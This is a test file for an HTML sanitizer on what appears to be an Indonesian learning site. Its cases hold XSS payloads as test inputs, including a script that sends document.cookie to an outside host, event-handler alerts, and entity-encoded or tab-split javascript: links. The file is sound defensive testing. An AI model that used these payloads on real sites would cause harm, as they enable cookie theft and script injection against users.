import { sanitizeHtml } from '@/lib/sanitizeHtml';

describe('sanitizeHtml', () => {
  it.each([
    ['a script, with its body', '<p>Wudu<script>fetch("https://x.id?c="+document.cookie)</script></p>', '<p>Wudu</p>'],
    ['a style, with its body', '<style>body{display:none}</style><p>Salat</p>', '<p>Salat</p>'],
    ['event handlers', '<p onclick="x()">a</p><img src="https://cdn.zuveka.id/a.png" onerror="alert(1)">', '<p>a</p><img src="https://cdn.zuveka.id/a.png">'],
    ['a javascript: link', '<a href="javascript:alert(1)">klik</a>', '<a>klik</a>'],
    ['a javascript: link written with entities', '<a href="&#106;avascript&#58;alert(1)">klik</a>', '<a>klik</a>'],
    ['a link with a blank inside the scheme', '<a href="java\tscript:alert(1)">klik</a>', '<a>klik</a>'],
    ['a picture from a data: address', '<img src="data:image/svg+xml;base64,PHN2Zz4=" alt="x">', '<img alt="x">'],
    ['a relative address', '<a href="/logout">keluar</a>', '<a>keluar</a>'],
    ['an iframe', '<iframe src="https://evil.example"></iframe><p>b</p>', '<p>b</p>'],
    ['object, embed and form', '<object data="a.swf"></object><embed src="https://x.id/b"><form action="https://x.id"><input name="q"></form>', ''],
    ['inline styles and classes', '<p style="position:fixed" class="x" id="y">c</p>', '<p>c</p>'],
    ['an svg that runs on load, keeping what follows', '<svg onload="alert(1)"></svg><b>tebal</b>', '<b>tebal</b>'],
    ['a link target and rel', '<a href="https://zuveka.id" target="_blank" rel="opener">z</a>', '<a href="https://zuveka.id">z</a>'],
  ])('removes %s', (_what, dirty, clean) => {
    expect(sanitizeHtml(dirty)).toBe(clean);
  });

  it.each([
    ['the editor formatting', '<h3>Judul</h3><p><b>b</b> <i>i</i> <u>u</u><br></p><ul><li>satu</li></ul><ol><li>dua</li></ol>'],
    ['every heading level and the other formatting tags', '<h1>1</h1><h2>2</h2><h4>4</h4><h5>5</h5><h6>6</h6><div><span><strong>s</strong> <em>e</em></span></div>'],
    ['a web link with a query', '<a href="https://zuveka.id/modul?id=2&amp;bab=1">modul</a>'],
    ['an http link, scheme in capitals', '<a href="HTTP://ZUVEKA.ID">z</a>'],
    ['a stored picture with its alt text', '<p><img src="https://storage.zuveka.id/modules/a.png" alt="Gambar 1"></p>'],
    ['text with entities', '<p>a &lt; b &amp;&amp; c &gt; d</p>'],
  ])('keeps %s as it is', (_what, html) => {
    expect(sanitizeHtml(html)).toBe(html);
  });

  it('gives the empty text for no body', () => {
    expect([undefined, null, ''].map(sanitizeHtml)).toEqual(['', '', '']);
  });
});
